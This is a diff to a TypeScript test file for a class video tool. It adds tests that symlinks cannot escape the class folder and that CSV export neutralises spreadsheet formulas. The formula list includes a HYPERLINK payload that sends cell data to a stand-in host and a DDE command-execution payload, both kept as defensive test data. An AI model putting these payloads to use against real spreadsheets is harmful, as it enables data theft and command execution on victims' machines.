@@ -1,10 +1,11 @@
 import fs from 'node:fs';
 import os from 'node:os';
 import path from 'node:path';
-import { afterEach, describe, expect, it } from 'vitest';
+import { afterEach, describe, expect, it, vi } from 'vitest';
 import type { ClassManifest, Take } from '../common/types';
 import { DAY_MS } from './common/expiry';
 import { classValidityDays } from './link-commands';
+import { parse } from 'csv-parse/sync';
 import { csvCell, resultsCsv } from './results-csv';
 import { prepareFiles, resolveTakeFile, studentJobs } from './take-files';
 import { assignedTake } from '../../test/helpers/records';
@@ -38,6 +39,34 @@ describe('resolveTakeFile', () => {
     const t3 = take(3, ['Beto', 'Ana/Luz'], { storedAt: 'categorias/Vieja/Beto/beto_2026-07-08_03.mp4' });
     expect(resolveTakeFile(root, t3, T)).toBe(path.join(root, 'categorias/Nueva/AnaLuz/ana-luz_2026-07-08_03.mp4'));
     expect(resolveTakeFile(root, take(4, ['Ana']), T)).toBeNull();
+  });
+
+  it.each([
+    ['a linked file outside', (root: string, outer: string) => fs.symlinkSync(path.join(outer, 'secreto.mp4'), path.join(root, '1.mp4')), null],
+    ['a file in a linked folder outside', (root: string, outer: string) => {
+      fs.mkdirSync(path.join(root, 'categorias', 'A'), { recursive: true });
+      fs.symlinkSync(outer, path.join(root, 'categorias', 'A', 'Ana'));
+    }, null],
+    ['a dangling link', (root: string) => fs.symlinkSync('/no/existe.mp4', path.join(root, '1.mp4')), null],
+    ['a link to a file inside', (root: string) => {
+      touch(root, 'otra/real.mp4');
+      fs.symlinkSync(path.join(root, 'otra', 'real.mp4'), path.join(root, '1.mp4'));
+    }, 'otra/real.mp4'],
+  ] as const)('follows links: %s', (_what, prepare, expected) => {
+    const outer = tmp();
+    touch(outer, 'secreto.mp4');
+    fs.copyFileSync(path.join(outer, 'secreto.mp4'), path.join(outer, 'ana_2026-07-08_01.mp4'));
+    const root = tmp();
+    prepare(root, outer);
+    const warn = vi.spyOn(console, 'warn').mockImplementation(() => {});
+    const t1 = take(1, ['Ana'], { storedAt: 'categorias/A/Ana/ana_2026-07-08_01.mp4' });
+    const found = resolveTakeFile(root, t1, T);
+    expect(found).toBe(expected === null ? null : fs.realpathSync(path.join(root, expected)));
+    if (expected === null && warn.mock.calls.length > 0) expect(String(warn.mock.calls[0][0])).toContain('archivo fuera de la clase');
+    warn.mockRestore();
+    // A student's job never lists a file outside the class.
+    const jobs = studentJobs(root, { rootPath: root, students: ['Ana'], createdAt: '', takes: [t1] }, T);
+    expect(jobs[0].files.map((f) => f.path)).toEqual(found ? [found] : []);
   });
 
   it('never answers a file outside the class folder', () => {
@@ -123,8 +152,42 @@ describe('results file', () => {
     ['dos\nlíneas', '"dos\nlíneas"'],
     ['cr\r', '"cr\r"'],
     [3, '3'],
+    ['Ana-María', 'Ana-María'],
+    ['Ana @ club', 'Ana @ club'],
   ])('csvCell(%j) = %j', (value, expected) => {
     expect(csvCell(value)).toBe(expected);
+  });
+
+  const formulas = [
+    '=HYPERLINK("http://malo.example/?x="&A1,"Ver")',
+    '+cmd|\' /C calc\'!A0',
+    '-2+3',
+    '@SUM(1+1)',
+    '\t=1+1',
+    '\r=1+1',
+    '=1+1,2',
+  ];
+
+  it.each(formulas)('a name that a spreadsheet would run, %j, gets an apostrophe inside the quotes', (name) => {
+    expect(csvCell(name)).toBe(`"'${name.replace(/"/g, '""')}"`);
+  });
+
+  it('reads back through a real CSV reader: formulas are inert text, every other cell byte for byte', () => {
+    const done = (link: string) => ({ status: 'done' as const, link, filesUploaded: ['1.mp4'], filesPending: [], lastError: null });
+    const names = [...formulas, 'Pérez, Ana', 'Ana "la rápida"', 'dos\nlíneas', 'Beto'];
+    const m: ClassManifest = {
+      rootPath: '',
+      students: names,
+      createdAt: '',
+      takes: [],
+      upload: { status: 'done', students: Object.fromEntries(names.map((n, i) => [n, done(`http://s/d/${i}`)])) },
+    };
+    const rows = parse(resultsCsv(m), { relax_quotes: false }) as string[][];
+    expect(rows[0]).toEqual(['carpeta', 'link', 'cantidad_tomas']);
+    expect(rows.slice(1).map((r) => r[0])).toEqual(names.map((n) => (/^[=+\-@\t\r]/.test(n) ? `'${n}` : n)));
+    expect(rows.slice(1).map((r) => r[1])).toEqual(names.map((_, i) => `http://s/d/${i}`));
+    // No cell the reader hands a spreadsheet begins with a formula character.
+    for (const row of rows) for (const cell of row) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
   });
 
   it('lists done students with a link in class order, rows joined by CR LF', () => {
